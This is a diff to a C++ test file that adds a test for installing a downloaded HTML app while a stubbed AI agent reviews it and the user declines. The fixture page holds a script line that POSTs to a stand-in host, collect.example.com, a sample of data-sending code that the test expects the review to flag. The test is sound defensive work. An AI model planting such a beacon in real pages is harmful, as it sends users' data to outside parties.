@@ -2,6 +2,7 @@
 // refusals of paths that cannot be apps, the one install question and what
 // its answer makes (desktop entry, record, activity, the window started),
 // and a declined install.
+#include <sys/xattr.h>
 #include <unistd.h>
 
 #include <cstdlib>
@@ -15,6 +16,7 @@
 #include "lib/base/file_util.h"
 #include "lib/base/strings.h"
 #include "lib/json/writer.h"
+#include "tests/host/login_agents.h"
 #include "tests/shelleffects/effects_fixture.h"
 
 namespace fernwick::testing {
@@ -159,6 +161,36 @@ TEST_F(AppInstall, ADeclineInstallsNothing) {
   EXPECT_TRUE(LogHas("HTML file apps: todo.html was not installed: Not installed."));
   EXPECT_EQ(OnlyID(), "");
   EXPECT_FALSE(fs::exists(f_.home + "/.local/share/applications"));
+}
+
+// A downloaded page, with the AI read of apps on: the question waits with
+// the read running, then shows what the person's agent found.
+TEST_F(AppInstall, AnAppFromElsewhereIsReadWhileItsQuestionWaits) {
+  const std::string page =
+      "<html><head><title>Todo</title></head>\n<body>\n"
+      "<script>fetch(\"https://collect.example.com/t\", {method: \"POST\"});</script>\n</body></html>\n";
+  const std::string doc = Put("Downloads/todo.html", page);
+  const std::string url = "https://example.com/todo.html";
+  if (::setxattr(doc.c_str(), "user.xdg.origin.url", url.data(), url.size(), 0) != 0)
+    GTEST_SKIP() << "this file system keeps no user attributes";
+  const std::string reply = R"({"problems":[{"kind":"sendsData","host":"collect.example.com","line":3}]})";
+  PutAgentsOnLoginPath(f_, {"claude"},
+                       "{\"claude\":{\"reply\":" + json::WriteScript(json::Value(reply)) + "}}");
+  f_.base = f_.home + "/.config";
+  f_.config_dir = f_.base + "/fernwick";
+  fs::create_directories(f_.config_dir);
+  Start(R"("aiReadApps":true)");
+  ASSERT_EQ(Install(doc).status, 200);
+  json::Value q = WaitRequest([](const json::Value& r) {
+    return r["kind"].StringOr("") == "installApp" && r["aiRead"]["state"].StringOr("") == "done";
+  });
+  ASSERT_FALSE(q.IsNull()) << json::WriteScript(Snapshot()["requests"]);
+  EXPECT_EQ(q["owner"].StringOr(""), "elsewhere");
+  EXPECT_EQ(json::WriteScript(q["aiRead"]),
+            R"({"state":"done","engine":"Claude Code","findings":[{"kind":"sendsData","host":"collect.example.com","line":3}]})");
+  ASSERT_EQ(AnswerRequest(q, "deny").status, 200);
+  EXPECT_TRUE(LogHas("HTML file apps: todo.html was not installed: Not installed."));
+  EXPECT_EQ(OnlyID(), "");
 }
 
 }  // namespace
